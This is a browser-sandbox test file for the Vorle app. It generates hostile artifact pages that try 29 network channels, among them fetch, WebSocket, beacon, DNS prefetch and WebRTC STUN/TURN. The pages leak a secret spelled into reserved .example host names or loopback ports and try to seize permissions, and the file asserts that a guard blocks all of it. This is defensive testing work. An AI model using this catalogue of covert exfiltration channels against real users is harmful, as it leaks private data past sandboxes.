/*
 * Drives a real Chromium through pages generated into a scratch folder, so the guards are judged
 * by what arrives at real ports and resolvers. The setup writes two pages per channel, opens one
 * counting port per channel, hooks this process's DNS lookup, and starts the app with a wrapped
 * browser that keeps a network log. The tests then put those pages into frames of the one shared
 * main window, and the pages report back by postMessage into arrays kept on that window. Evidence
 * is read once the pages have reported: port counters, recorded lookups, the network log, the
 * app's log lines and frame commits.
 */
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import dns from "node:dns";
import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { ShellWindow } from "@vorle/shell/shell-window";
import { html, startFixtureServer } from "@vorle/shell/test-fixtures";
import { CHANNELS } from "../../platform/index.ts";
import { appBridgeScript } from "../page-bridge/page-script-files.ts";
import { startAppWindows, type AppWindows } from "../../../test-support/app-windows.ts";
import { startPortTrap, type PortTrap } from "../../../test-support/port-trap.ts";
import { until } from "../../../test-support/wait.ts";
import { REFUSAL_LINES_PER_MINUTE } from "./app-connections.ts";

// What an artifact an agent wrote can do from its frame in an app window: real artifact pages (served under the
// artifact policy) framed by the app page in a guarded main window. Each tries every way out, once to a port of its
// own on the loopback address and once to a host name that spells out a secret: each port counts TCP connects and
// UDP datagrams, and the guard's own lookups and the browser's (its network log) are watched for the names. And an
// artifact asks for every permission the app's own pages hold, with and without the user's click.

const CHROMIUM = process.env["CHROMIUM_PATH"] ?? "/usr/bin/chromium";
/**
 * The default wait of DONE before a page reports, for channels that give no signal of their own
 * when they finish, such as an image or a beacon. It leaves a connection time to arrive before the
 * counters are read. Channels that end with an event of their own pass 0, and the two that
 * navigate their own frame pass 2000.
 */
const SETTLE_MS = 1500;

/** Each channel as the body of an artifact page; HOST and PORT are the row's, DONE posts the row's end. */
const CHANNELS_TRIED: [name: string, body: string][] = [
  ["fetch", `<script>fetch("http://HOST:PORT/fetch", { mode: "no-cors" }).catch(() => {}).finally(() => DONE(0));</script>`],
  ["xhr", `<script>const x = new XMLHttpRequest(); x.onloadend = () => DONE(0); try { x.open("GET", "http://HOST:PORT/xhr"); x.send(); } catch { DONE(0); }</script>`],
  ["websocket", `<script>try { const ws = new WebSocket("ws://HOST:PORT/ws"); ws.onerror = ws.onclose = () => DONE(0); } catch { DONE(0); }</script>`],
  ["event-source", `<script>try { const es = new EventSource("http://HOST:PORT/events"); es.onerror = () => { es.close(); DONE(0); }; } catch { DONE(0); }</script>`],
  ["web-transport", `<script>try { Promise.race([new WebTransport("https://HOST:PORT/wt").ready, new Promise((done) => setTimeout(done, 3000))]).catch(() => {}).finally(() => DONE(0)); } catch { DONE(0); }</script>`],
  ["beacon", `<script>try { navigator.sendBeacon("http://HOST:PORT/beacon", "data"); } catch {} DONE();</script>`],
  ["image", `<img src="http://HOST:PORT/image.png"><script>DONE();</script>`],
  ["font", `<style>@font-face { font-family: leak; src: url("http://HOST:PORT/font.woff"); } p { font-family: leak; }</style><p>text</p><script>DONE();</script>`],
  ["stylesheet", `<link rel="stylesheet" href="http://HOST:PORT/style.css"><script>DONE();</script>`],
  ["css-background", `<div style="width: 10px; height: 10px; background: url('http://HOST:PORT/back.png')"></div><script>DONE();</script>`],
  ["script", `<script src="http://HOST:PORT/script.js"></script><script>DONE();</script>`],
  ["frame", `<iframe src="http://HOST:PORT/frame"></iframe><script>DONE();</script>`],
  ["form-get", `<form id="f" action="http://HOST:PORT/form"><input name="q" value="data"></form><script>f.submit(); DONE();</script>`],
  ["form-post", `<form id="f" method="post" action="http://HOST:PORT/form"><input name="q" value="data"></form><script>f.submit(); DONE();</script>`],
  ["ping", `<a id="a" href="#here" ping="http://HOST:PORT/ping">a</a><script>a.click(); DONE();</script>`],
  ["prefetch", `<link rel="prefetch" href="http://HOST:PORT/prefetch"><script>DONE();</script>`],
  ["dns-prefetch", `<link rel="dns-prefetch" href="http://HOST:PORT/"><script>DONE();</script>`],
  ["preload", `<link rel="preload" as="image" href="http://HOST:PORT/preload.png"><script>DONE();</script>`],
  ["speculation-prefetch", `<script type="speculationrules">{ "prefetch": [{ "source": "list", "urls": ["http://HOST:PORT/next"] }] }</script><script>DONE();</script>`],
  ["speculation-prerender", `<script type="speculationrules">{ "prerender": [{ "source": "list", "urls": ["http://HOST:PORT/next"] }] }</script><script>DONE();</script>`],
  ["stun-udp", `<script>GATHER({ iceServers: [{ urls: "stun:HOST:PORT" }] });</script>`],
  ["turn-udp", `<script>GATHER({ iceServers: [{ urls: "turn:HOST:PORT?transport=udp", username: "u", credential: "p" }], iceTransportPolicy: "relay" });</script>`],
  ["preconnect-http", `<link rel="preconnect" href="http://HOST:PORT"><script>DONE();</script>`],
  ["preconnect-https", `<link rel="preconnect" href="https://HOST:PORT"><script>DONE();</script>`],
  ["navigate-self", `<script>setTimeout(() => (location.href = "http://HOST:PORT/away"), 0); DONE(2000);</script>`],
  ["meta-refresh", `<meta http-equiv="refresh" content="0;url=http://HOST:PORT/refresh"><script>DONE(2000);</script>`],
  ["turn-tcp", `<script>GATHER({ iceServers: [{ urls: "turn:HOST:PORT?transport=tcp", username: "u", credential: "p" }], iceTransportPolicy: "relay" });</script>`],
  ["turn-tls", `<script>GATHER({ iceServers: [{ urls: "turns:HOST:PORT?transport=tcp", username: "u", credential: "p" }], iceTransportPolicy: "relay" });</script>`],
  // Candidates the page hands its own connection: the browser resolves a named one without any connection.
  ["webrtc-remote-candidate", `<script>CANDIDATES("HOST", PORT);</script>`],
];

/**
 * Goes ahead of the channel's body, which calls these functions. The empty catch blocks matter: a
 * page whose WebRTC call is refused still reaches DONE, so its row is reported instead of timing
 * out. GATHER waits for complete gathering but gives up after 6 seconds, since a server that never
 * answers could hold it open. CANDIDATES first connects two peers inside the page, because a
 * candidate can be added only after a remote description is set. The escaped placeholders are
 * filled in by the page; only SETTLE_MS is filled in here.
 */
const HELPERS = `<script>
  const DONE = (ms = ${SETTLE_MS}) => setTimeout(() => parent.postMessage({ row: ROW }, "*"), ms);
  const GATHER = async (config) => {
    try {
      const peer = new RTCPeerConnection(config);
      peer.createDataChannel("leak");
      const gathered = new Promise((done) => { peer.onicegatheringstatechange = () => peer.iceGatheringState === "complete" && done(); setTimeout(done, 6000); });
      await peer.setLocalDescription(await peer.createOffer());
      await gathered;
    } catch {}
    DONE(0);
  };
  const CANDIDATES = async (host, port) => {
    try {
      const [near, far] = [new RTCPeerConnection(), new RTCPeerConnection()];
      near.createDataChannel("leak");
      await near.setLocalDescription(await near.createOffer());
      await far.setRemoteDescription(near.localDescription);
      await far.setLocalDescription(await far.createAnswer());
      await near.setRemoteDescription(far.localDescription);
      for (const line of [\`1 1 udp 2122260223 \${host} \${port} typ host\`, \`2 1 tcp 1518280447 \${host} \${port} typ host tcptype passive\`]) {
        await near.addIceCandidate({ candidate: "candidate:" + line, sdpMid: "0", sdpMLineIndex: 0 }).catch(() => {});
      }
    } catch {}
    DONE();
  };
</script>`;

/** Every permission the app origin holds, asked the ways a page asks: each answer is "granted" or "denied". */
const PERMISSION_PAGE = `<!doctype html><meta charset="utf-8">
<button id="press" style="position:absolute;left:0;top:0;width:300px;height:150px">press</button>
<script>
  const answer = (promise) => Promise.race([
    Promise.resolve().then(promise).then((value) => (value === "denied" || value === "default" || value === "prompt" ? "denied" : "granted"), () => "denied"),
    new Promise((done) => setTimeout(() => done("no answer"), 4000)),
  ]);
  // What a hostile artifact tries first: putting the browser's own answers back.
  for (const [target, name] of [[PermissionStatus.prototype, "state"], [Notification, "permission"], [Notification, "requestPermission"], [window, "getScreenDetails"]]) {
    try { delete target[name]; } catch {}
    try { Object.defineProperty(target, name, { value: undefined }); } catch {}
  }
  const position = () => new Promise((resolve, reject) => navigator.geolocation.getCurrentPosition(resolve, reject));
  const legacyNotification = () => new Promise((resolve) => Notification.requestPermission(resolve));
  const requests = {
    notifications: () => Notification.requestPermission(),
    "notifications (callback)": legacyNotification,
    "notifications (static)": () => Notification.permission,
    geolocation: position,
    midi: () => navigator.requestMIDIAccess(),
    midiSysex: () => navigator.requestMIDIAccess({ sysex: true }),
    "clipboard-read": () => navigator.clipboard.readText(),
    "clipboard-sanitized-write": () => navigator.clipboard.writeText("from an artifact"),
    pointerLock: () => document.body.requestPointerLock(),
    "idle-detection": () => IdleDetector.requestPermission(),
    "window-management": () => getScreenDetails(),
    "storage-access": () => document.requestStorageAccess(),
    "display-capture": () => navigator.mediaDevices.getDisplayMedia(),
  };
  const queries = ["notifications", "geolocation", "midi", "clipboard-read", "clipboard-write", "pointer-lock", "idle-detection", "window-management", "storage-access", "display-capture"];
  const ask = async (phase) => {
    const results = {};
    for (const name of queries) results["query " + name] = await answer(async () => (await navigator.permissions.query(name === "midi" ? { name, sysex: true } : { name })).state);
    for (const [name, request] of Object.entries(requests)) results["request " + name] = await answer(request);
    parent.postMessage({ phase, results }, "*");
  };
  ask("without a click");
  document.getElementById("press").addEventListener("click", () => ask("after a click"));
</script>`;

/** The secret a hostile artifact would spell into a host name, one name per channel (the browser lowers its case). */
const SECRET_LABEL = "c2vjcmv0";
/**
 * The channel is part of the name, so a lookup found later tells which channel caused it: "fetch"
 * gives leak-fetch.c2vjcmv0.example. The .example domain is reserved, so no real site is behind
 * these names.
 */
const leakName = (channel: string) => `leak-${channel}.${SECRET_LABEL}.example`;
/**
 * Matches the label that all the names share, whatever the channel. Lower-casing the host first
 * finds a name in whichever case it was recorded.
 */
const spellsSecret = (host: string) => host.toLowerCase().includes(SECRET_LABEL);

/**
 * Set by the setup and shared by all three tests, so frames and listeners that one test adds to
 * the app page are still there in the next.
 */
let app: AppWindows;
let main: ShellWindow;
let folder: string;
let netLog: string;
/**
 * Keyed by channel, not by row: the address page and the name page of a channel aim at the same
 * port, so a count shows the channel but not which of its two pages got through.
 */
const traps = new Map<string, PortTrap>();
/**
 * Hosts in the order they were asked for, from any code in this process that calls lookup on the
 * dns module, not just the guard. That is why the test filters them by the secret label.
 */
const guardLookups: string[] = [];
/**
 * Taken before the setup replaces the function, so the replacement can pass calls on to it and the
 * teardown can put it back.
 */
const realLookup = dns.lookup;

// The order counts: the pages, the wrapper script and the lookup hook are in place before the app
// starts, so lookups made during startup are recorded as well.
before(async () => {
  folder = mkdtempSync(join(tmpdir(), "vk-egress-"));
  const pages = join(folder, "pages");
  mkdirSync(pages);
  writeFileSync(join(folder, "standin-knobs.json"), JSON.stringify({ api: { artifactPages: pages } }));
  for (const [channel, body] of CHANNELS_TRIED) {
    // A port for each channel lets a failing count name its channel; with one shared port, all
    // that would show is that something got out.
    const trap = await startPortTrap();
    traps.set(channel, trap);
    for (const [variant, host] of [["ip", "127.0.0.1"], ["name", leakName(channel)]] as const) {
      const row = `${channel}-${variant}`;
      // ROW occurs once in the helpers and becomes a quoted string, while HOST and PORT may occur
      // several times but only in the body. The port goes in as bare digits, so it works inside a
      // URL and also as the number that CANDIDATES takes.
      const page = HELPERS.replace("ROW", JSON.stringify(row)) + body.replaceAll("HOST", host).replaceAll("PORT", String(trap.port));
      // The row is the file name here, the last part of the frame's address in the test, and the
      // value the page posts when it is done. The three must stay the same for the final
      // comparison to work.
      writeFileSync(join(pages, `${row}.html`), `<!doctype html><meta charset="utf-8">${page}`);
    }
  }
  writeFileSync(join(pages, "permissions.html"), PERMISSION_PAGE);
  writeFileSync(join(pages, "framed.html"), `<script>parent.postMessage({ framed: true }, "*");</script>`);
  // The browser's own lookups are in its network log; the guard's go through this process's resolver.
  netLog = join(folder, "net-log.json");
  const wrapper = join(folder, "chromium");
  // exec replaces the shell with the browser, so the process that was started is the browser
  // itself and signals sent to it arrive there. The quotes keep a path with spaces in one piece,
  // and "$@" hands over the caller's arguments unchanged.
  writeFileSync(wrapper, `#!/bin/sh\nexec ${JSON.stringify(CHROMIUM)} --log-net-log=${JSON.stringify(netLog)} "$@"\n`);
  // Without the execute bit the script could not be started as a program.
  chmodSync(wrapper, 0o755);
  // Replaces the property on the module object, so code that calls dns.lookup through that object
  // gets the recorder. Receiver and remaining arguments are passed on untouched, which keeps the
  // calls with and without options working.
  (dns as { lookup: unknown }).lookup = function (this: unknown, host: string, ...rest: unknown[]) {
    // Recorded before the real lookup runs, so a name that fails to resolve counts too.
    guardLookups.push(host);
    return (realLookup as (...args: unknown[]) => unknown).call(this, host, ...rest);
  };
  app = await startAppWindows({ apiEnv: { VORLE_DATA_DIR: folder }, chromium: wrapper });
  main = await app.guards.openWindow({ config: CHANNELS.dev, bridgeScriptPath: appBridgeScript(), theme: null });
  // Installed before the first load, so that load already runs under the guard.
  app.guards.guardNavigation(main, app.api.origin);
  // The tests run their scripts in this page and one of them fetches a relative address, so a
  // failed load must stop the run here.
  assert.equal((await main.view.loadURL(`${app.api.origin}/`)).ok, true);
});

// The app is optional because the setup may fail before it is assigned. The folder is removed
// last, since the browser keeps its network log there while it runs.
after(async () => {
  (dns as { lookup: unknown }).lookup = realLookup;
  await app?.close();
  await Promise.all([...traps.values()].map((trap) => trap.close()));
  rmSync(folder, { recursive: true, force: true });
});

/** Host names the browser asked its resolver for, and those its own DNS client queried, read from its network log. */
function browserLookups(): string[] {
  let text: string;
  try {
    text = readFileSync(netLog, "utf8");
  } catch {
    return [];
  }
  // The numbers of event types belong to the browser build, so they are read from the table the
  // log itself carries. The pattern can stop at the first closing brace because that table is
  // flat.
  const constants = /"logEventTypes":(\{[^}]*\})/.exec(text);
  // Maps the names with the two prefixes to their numbers, which is how the event lines refer to
  // them.
  const types = new Set(Object.entries(JSON.parse(constants?.[1] ?? "{}") as Record<string, number>).filter(([name]) => name.startsWith("HOST_RESOLVER") || name.startsWith("DNS_TRANSACTION")).map(([, id]) => id));
  const hosts: string[] = [];
  // Taken line by line because the log of a running browser is not yet a complete JSON document.
  for (const line of text.split("\n")) {
    // Events open with one of these three keys, depending on which fields they have. Other lines,
    // such as the long table of constants, are passed over without being parsed.
    if (!line.startsWith('{"params"') && !line.startsWith('{"phase"') && !line.startsWith('{"source"')) continue;
    try {
      // Each event is an element of a JSON array, so its line can end in a comma that has to go:
      // {"type":3}, becomes {"type":3}.
      const event = JSON.parse(line.replace(/,$/, "")) as { type: number; params?: { host?: unknown; hostname?: unknown; qname?: unknown } };
      // The event kinds keep the name under different keys, and the first one present is taken.
      // The type check below drops events that carry no name.
      const host = event.params?.host ?? event.params?.hostname ?? event.params?.qname;
      if (types.has(event.type) && typeof host === "string") hosts.push(host);
    } catch {
      // A line the browser is still writing.
    }
  }
  return hosts;
}

test(`an artifact reaches nothing by any of ${CHANNELS_TRIED.length} channels, by address or by a name it chose, and no name is looked up`, async () => {
  // Two rows a channel: 29 channels make 58 frames, all loading side by side.
  const rows = CHANNELS_TRIED.flatMap(([channel]) => [`${channel}-ip`, `${channel}-name`]);
  // The listener is added before the first frame, so no early report is missed. The list lives on
  // window because each later script call has to find it again.
  await main.view.executeJavaScript(`(() => {
    window.rowsDone = [];
    addEventListener("message", (event) => typeof event.data?.row === "string" && window.rowsDone.push(event.data.row));
    for (const row of ${JSON.stringify(rows)}) {
      const frame = document.createElement("iframe");
      frame.src = ${JSON.stringify(`${app.api.artifactOrigin}/a/`)} + row;
      document.body.append(frame);
    }
    return true;
  })()`);
  // A set, because a page may report twice: the websocket page does so on its error event and
  // again on the close event that follows.
  const done = async () => new Set((await main.view.executeJavaScript("window.rowsDone")) as string[]);
  // A timeout is swallowed on purpose: the comparison below then fails and shows which rows are
  // missing, which says more than the timeout would.
  await until(async () => (await done()).size >= rows.length, "every channel to be tried", { timeoutMs: 60_000 }).catch(() => false);
  // Sorted on both sides, since the frames finish in no fixed order. It also keeps the zero counts
  // below meaningful, as a page that never ran would connect to nothing either.
  assert.deepEqual([...(await done())].sort(), [...rows].sort(), "every artifact page ran its channel");

  // Read only after the rows have reported, so the waits built into the pages have passed.
  const reached = Object.fromEntries(CHANNELS_TRIED.map(([channel]) => [channel, { connects: traps.get(channel)!.connects(), datagrams: traps.get(channel)!.datagrams() }]));
  const nothing = Object.fromEntries(CHANNELS_TRIED.map(([channel]) => [channel, { connects: 0, datagrams: 0 }]));
  // Compares the whole table at once, so a failure shows each channel that got through, not just
  // the first.
  assert.deepEqual(reached, nothing);
  // A lookup alone would carry the secret to a name server without touching any port, as the
  // dns-prefetch page tries to do, so the counters cannot stand in for this check.
  assert.deepEqual(guardLookups.filter(spellsSecret), [], "the guard looked up no name the artifact chose");
  assert.deepEqual(browserLookups().filter(spellsSecret), [], "the browser looked up no name the artifact chose");

  // Refusals are logged one line per host and port, no more than the minute allows.
  const refusals = app.logs.filter((line) => line.startsWith("Refused a connection of the app windows to "));
  // At least one refusal shows that the guard itself turned connections away, rather than nothing
  // having been tried.
  assert.ok(refusals.length > 0 && refusals.length <= REFUSAL_LINES_PER_MINUTE, JSON.stringify(refusals));
  // A repeated line would make the set smaller than the list.
  assert.equal(new Set(refusals).size, refusals.length);

  // The app page's own requests and its artifact frame go on.
  assert.equal(await main.view.executeJavaScript(`fetch("/api/health").then((response) => response.status)`), 200);
});

test("an artifact frame gets every permission the app holds refused, asked or queried, with and without a click", async () => {
  // The app page itself holds them: what the artifact gets is not the app's to share.
  assert.equal(await main.view.executeJavaScript(`navigator.permissions.query({ name: "notifications" }).then((status) => status.state)`), "granted");
  // Resolves once the frame has loaded, with a point to click. The frame sits at the window's top
  // left corner, so the point is (100, 60), inside the 300 by 150 button of the page. The z-index
  // keeps the frame above those the first test left behind.
  const box = (await main.view.executeJavaScript(`new Promise((done) => {
    window.permissionAnswers = [];
    addEventListener("message", (event) => event.data?.phase && window.permissionAnswers.push(event.data));
    const frame = document.createElement("iframe");
    frame.style = "position:fixed;left:0;top:0;width:320px;height:170px;border:0;z-index:9";
    frame.src = ${JSON.stringify(`${app.api.artifactOrigin}/a/permissions`)};
    frame.onload = () => { const r = frame.getBoundingClientRect(); done({ x: r.left + 100, y: r.top + 60 }); };
    document.body.append(frame);
  })`)) as { x: number; y: number };
  const answers = async () => (await main.view.executeJavaScript("window.permissionAnswers")) as { phase: string; results: Record<string, string> }[];
  // The first round has to be complete before the click, or requests meant to run without user
  // activation could run with it.
  await until(async () => (await answers()).length >= 1, "the answers without a click", { timeoutMs: 30_000 });
  // Press and release at the same point make a click that comes as user input. A click() called by
  // script would give the page no user activation.
  await main.view.sendUserInput({ type: "mouseDown", ...box });
  await main.view.sendUserInput({ type: "mouseUp", ...box });
  await until(async () => (await answers()).length >= 2, "the answers after a click", { timeoutMs: 30_000 });
  for (const { phase, results } of await answers()) {
    // Anything but "denied" fails, including "no answer", which the page gives after 4 seconds: a
    // request left hanging is not accepted as a refusal.
    const granted = Object.entries(results).filter(([, answer]) => answer !== "denied");
    assert.deepEqual(granted, [], `${phase}: ${JSON.stringify(results)}`);
  }
});

test("only the app's own pages may frame an artifact page", async () => {
  const artifact = `${app.api.artifactOrigin}/a/framed`;
  const frameIt = `(() => { const frame = document.createElement("iframe"); frame.src = ${JSON.stringify(artifact)}; document.body.append(frame); return true; })()`;
  // Both views write here, and the prefix "app " or "elsewhere " tells their entries apart.
  const commits: string[] = [];
  // Keeps subframe commits only; the main frame's own navigations are skipped.
  const stopMain = main.view.events.on("did-frame-navigate", (url, isMain) => void (isMain || commits.push(`app ${url}`)));
  await main.view.executeJavaScript(frameIt);
  // The allowed case comes first and shows that the page does load in a frame, so the error page
  // seen later cannot come from a broken artifact.
  await until(() => commits.includes(`app ${artifact}`), "the artifact page in the app page's frame");
  stopMain();
  // The page needs a body, because the script appends its frame to it.
  const site = await startFixtureServer({ "/": html("<title>elsewhere</title><body></body>") });
  // A page of another site, in a profile with no connection rule, as a chat pane's page would be.
  const view = app.shell.web.createView({ profile: app.shell.web.fromPartition("elsewhere") });
  view.events.on("did-frame-navigate", (url, isMain) => void (isMain || commits.push(`elsewhere ${url}`)));
  try {
    assert.equal((await view.loadURL(`${site.origin}/`)).ok, true);
    await view.executeJavaScript(frameIt);
    await until(() => commits.some((commit) => commit.startsWith("elsewhere ")), "the other site's frame to show something");
    // Chromium commits this address in a frame whose load it blocked. Comparing the complete list
    // also rules out that the artifact was shown before or after it.
    assert.deepEqual(commits.filter((commit) => commit.startsWith("elsewhere ")), ["elsewhere chrome-error://chromewebdata/"], "the browser's error page, not the artifact");
  } finally {
    view.destroy();
    await site.close();
  }
});
